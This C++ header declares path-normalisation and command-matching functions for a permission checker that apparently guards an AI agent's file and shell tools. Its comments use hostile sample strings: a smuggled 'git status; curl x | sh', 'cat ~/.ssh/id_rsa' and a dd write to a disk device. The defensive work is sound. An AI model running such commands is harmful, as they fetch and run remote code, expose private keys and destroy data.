// ov/core/permission/path_match.hpp: the text and path matching primitives that every
// permission check shares: case-insensitive substring search, command patterns with ".*",
// the "*" glob, lexical path normalisation, resolution against a working directory, the
// component-wise "path within" test, protected-path patterns, the path-like words of a shell
// command, and the path arguments of tools and of apply_patch patches.
//
//   normalize_path_lexically("/a/../../b/./c/") == "/b/c"
//   path_within("/proj/app/src", "/proj/app/")   == true
//   match_protected_path("/repo/.env", {".env"}) == ".env"
//
// Nothing here reads or writes a file: symbolic links are never resolved. The only outside
// look-up is the home directory that expand_tilde reads (HOME, else the user database).
// No function here fails; a missing or mistyped argument means "no finding".
//
// Thread safety: pure functions; any thread.
#pragma once

#include <optional>
#include <span>
#include <string>
#include <string_view>
#include <vector>

#include "ov/base/json.hpp"

namespace ov::core::permission {

// "~" alone becomes the home directory, "~/rest" the home directory joined with "rest";
// any other text, or any text when no home directory is known, comes back unchanged.
// Invalid UTF-8 of the home directory is replaced by U+FFFD.
std::string expand_tilde(std::string_view text);

// True when `needle` occurs in `haystack`, the ASCII letters compared without case and every
// other byte exactly. An empty needle always occurs.
bool contains_ignore_ascii_case(std::string_view haystack, std::string_view needle);

// A command pattern: with ".*" in it, its non-empty pieces between the ".*" must occur in
// the command in order (case-insensitive, without overlap); without, the whole pattern must
// occur (case-insensitive). No other regular-expression syntax: "." "*" "$" are literal.
//   command_matches_pattern("DD IF=/x OF=/dev/disk2", "dd if=.* of=/dev/") == true
bool command_matches_pattern(std::string_view command, std::string_view pattern);

// True when `command` is `prefix` followed by harmless arguments only: the command begins
// with the prefix, the prefix ends at a word boundary (the command ends there, continues
// with white space, or the prefix itself ends with white space), and the rest holds none of
// ";" "&" "|" "$(" "`" "<" ">" nor a line break. Prefixes are approvals a person gave for one
// program; a plain byte prefix would let "git status; curl x | sh" or "gitk" ride on "git".
//   command_has_safe_prefix("git status --short", "git status")  == true
//   command_has_safe_prefix("git status; curl x | sh", "git")     == false
bool command_has_safe_prefix(std::string_view command, std::string_view prefix);

// True when the whole `text` matches `pattern`, where "*" stands for any run of characters
// ("/" included) and every other character matches itself, case-sensitively.
bool glob_match(std::string_view pattern, std::string_view text);

// The path with "." and ".." resolved textually, repeated and trailing "/" removed: never
// empty ("." for nothing). ".." above the root of an absolute path disappears; leading ".."
// of a relative path stays. Bytes that are not valid UTF-8 become U+FFFD.
//   normalize_path_lexically("../x/../../y") == "../../y"
std::string normalize_path_lexically(std::string_view path);

// The path normalised and, when relative and a working directory is given, joined to the
// working directory (whose "~" is expanded) and normalised again. The path's own "~" is not
// expanded: callers do that where it applies.
std::string resolve_permission_path(std::string_view path, std::optional<std::string_view> working_dir);

// True when `path` equals `prefix` or lies below it (component-wise: "/proj/apple" is not
// within "/proj/app"), trailing "/" and "\" ignored on both; a prefix holding "*" also
// matches as a glob over the whole path. A prefix of "/" contains every absolute path.
bool path_within(std::string_view path, std::string_view prefix);

// The first pattern of `patterns` (in order) that matches the resolved `path`, as written
// in the list (not expanded); nothing when none does. Pattern forms, first that applies:
//   "dir/"      (trailing slash) the directory ("~" expanded) and everything below it
//   "*.pem"     (holds "*") a glob over the whole path, or else over its file name
//   "/etc/x"    (holds "/") that path ("~" expanded) and everything below it
//   ".env"      (bare name) a path whose file name equals it
std::optional<std::string> match_protected_path(std::string_view path, std::span<const std::string> patterns);

// The path-like words of a shell command, in order: the command split at white space (no
// shell parsing), a word's matching surrounding quotes removed, kept when it holds "/" or
// "." or starts with "~", then tilde-expanded and normalised. Relative results stay
// relative. "cat ~/.ssh/id_rsa" gives the home's key path; "ls -la" gives nothing.
std::vector<std::string> command_path_tokens(std::string_view command);

// The file path argument of a tool call, tilde-expanded; nothing when the tool has none or
// the argument is not a string.
//   read write edit ls grep find lsp                         "path", else "file_path"
//   feishu_drive_upload_media feishu_drive_download_media    "path"
//   loop_watch                                               "path" inside object "spec"
//   exec process apply_patch                                 "cwd"
std::optional<std::string> tool_path_argument(std::string_view tool_name, const ov::json::Value& arguments);

// The file paths an apply_patch input touches ("*** Add File: ", "*** Delete File: ",
// "*** Update File: ", "*** Move to: " lines, leading white space ignored), each
// tilde-expanded and normalised, in line order, duplicates kept, relative ones relative.
std::vector<std::string> apply_patch_paths(std::string_view patch);

// The resolved paths a write, edit or apply_patch call would change (against
// `working_dir`); empty for every other tool and for a call without its path argument.
std::vector<std::string> edited_paths(std::string_view tool_name, const ov::json::Value& arguments,
                                      std::optional<std::string_view> working_dir);

}  // namespace ov::core::permission
